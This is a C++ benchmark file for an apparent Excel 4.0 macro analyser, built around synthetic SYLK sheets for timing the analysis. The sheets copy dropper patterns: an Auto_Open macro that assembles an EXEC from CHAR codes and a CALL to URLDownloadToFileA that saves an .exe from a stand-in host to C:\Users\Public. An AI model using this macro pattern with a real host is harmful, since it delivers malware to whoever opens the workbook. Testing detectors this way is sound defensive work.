// Excel 4.0 macro extraction against reading alone, on a macro sheet built
// in memory (SYLK): rows of FORMULA writes of CHAR chains, the jumps to the
// written cells, commands with URLs and paths. The goal: extraction in the
// time of reading the workbook.
//
//   Macros/read       every record of the workbook, nothing more
//   Macros/analyse    the same reading and AnalyseMacros: entries, flow,
//                     folding and indicators
//   Macros/chain      one FORMULA write of a CHAR chain of that many parts,
//                     folded: the text grows in place, so the time follows
//                     the chain's length, not its square
//
// The argument is the number of rows of four cells each (parts for chain).

#include <benchmark/benchmark.h>

#include <string>

#include <ftok/Macros.h>
#include <ftok/Workbook.h>

namespace {

std::string macroSheet(int rows) {
  std::string out = "ID;PWXL;N;E\nO;E\nNN;NAuto_Open;ER1C1\n";
  for (int r = 1; r <= rows; ++r) {
    const std::string y = std::to_string(r);
    // A: write a command built from its codes into B, C: jump there and back.
    out += "C;Y" + y + ";X1;EFORMULA(CHAR(61)&CHAR(69)&CHAR(88)&CHAR(69)&CHAR(67)&\"(\"\"cmd /c echo " + y +
           "\"\")\",R" + y + "C2)\n";
    out += "C;Y" + y + ";X3;ECALL(\"urlmon\",\"URLDownloadToFileA\",\"JJCCJJ\",0,\"http://example.invalid/" + y +
           "\",\"C:\\Users\\Public\\" + y + ".exe\",0,0)\n";
    out += "C;Y" + y + ";X4;EALERT(MID(\"xxhello\",3,5)&R" + y + "C5)\n";
    out += "C;Y" + y + ";X5;E\"text " + y + "\"\n";
  }
  out += "C;Y" + std::to_string(rows + 1) + ";X1;EHALT()\nE\n";
  return out;
}

void read(benchmark::State& state) {
  const std::string file = macroSheet(static_cast<int>(state.range(0)));
  for (auto _ : state) {
    auto reader = ftok::workbook::WorkbookReader::FromBytes(file, "bench.slk");
    ftok::workbook::FormulaRecord record;
    std::size_t n = 0;
    while (reader->Next(record)) ++n;
    benchmark::DoNotOptimize(n);
  }
  state.SetItemsProcessed(state.iterations() * state.range(0) * 4);
}

void analyse(benchmark::State& state) {
  const std::string file = macroSheet(static_cast<int>(state.range(0)));
  ftok::analysis::MacroOptions options;
  options.MaxSteps = UINT64_MAX;
  for (auto _ : state) {
    auto reader = ftok::workbook::WorkbookReader::FromBytes(file, "bench.slk");
    const auto report = ftok::analysis::AnalyseMacros(*reader, options);
    benchmark::DoNotOptimize(report.Findings.size());
  }
  state.SetItemsProcessed(state.iterations() * state.range(0) * 4);
}

void chain(benchmark::State& state) {
  std::string file = "ID;PWXL;N;E\nO;E\nNN;NAuto_Open;ER1C1\nC;Y1;X1;EFORMULA(CHAR(61)";
  for (std::int64_t i = 1; i < state.range(0); ++i) file += "&CHAR(65)";
  file += ",R1C2)\nC;Y2;X1;EHALT()\nE\n";
  ftok::analysis::MacroOptions options;
  options.MaxSteps = UINT64_MAX;
  for (auto _ : state) {
    auto reader = ftok::workbook::WorkbookReader::FromBytes(file, "chain.slk");
    const auto report = ftok::analysis::AnalyseMacros(*reader, options);
    benchmark::DoNotOptimize(report.Findings.size());
  }
  state.SetItemsProcessed(state.iterations() * state.range(0));
}

}  // namespace

BENCHMARK(read)->Name("Macros/read")->Arg(10000)->Unit(benchmark::kMillisecond);
BENCHMARK(analyse)->Name("Macros/analyse")->Arg(10000)->Unit(benchmark::kMillisecond);
BENCHMARK(chain)->Name("Macros/chain")->Arg(100000)->Unit(benchmark::kMillisecond);
BENCHMARK_MAIN();
